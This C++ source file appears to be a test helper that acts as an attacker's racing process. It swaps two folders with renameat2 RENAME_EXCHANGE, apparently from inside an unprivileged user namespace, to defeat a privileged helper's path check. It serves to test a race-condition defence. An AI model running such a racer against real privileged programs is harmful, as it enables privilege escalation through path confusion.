// kelvane_rename_racer FOLDER A B MILLISECONDS
//
// What an attacker's second process does while the helper checks a path:
// exchanges the folders A and B in FOLDER (renameat2 RENAME_EXCHANGE) as
// fast as it can for MILLISECONDS, then leaves each under its own name
// again and prints how many exchanges it made. Run as the user, typically
// in a user+mount namespace of the user's own (unshare -Urm), where the
// helper's mounts on these folders are not mount points and so do not
// stop the renames, while the host's mounts follow the folders.
#include <fcntl.h>
#include <stdio.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>

int main(int argc, char** argv) {
  if (argc != 5) return 64;
  const int folder = ::open(argv[1], O_PATH | O_DIRECTORY | O_CLOEXEC);
  if (folder < 0) {
    std::perror(argv[1]);
    return 1;
  }
  const auto end = std::chrono::steady_clock::now() +
                   std::chrono::milliseconds(std::strtol(argv[4], nullptr, 10));
  long exchanges = 0, failures = 0;
  while (std::chrono::steady_clock::now() < end || exchanges % 2 != 0) {
    if (::renameat2(folder, argv[2], folder, argv[3], RENAME_EXCHANGE) == 0) {
      ++exchanges;
    } else if (++failures > 1000000) {
      std::perror("renameat2");
      return 1;
    }
  }
  std::printf("%ld\n", exchanges);
  return 0;
}
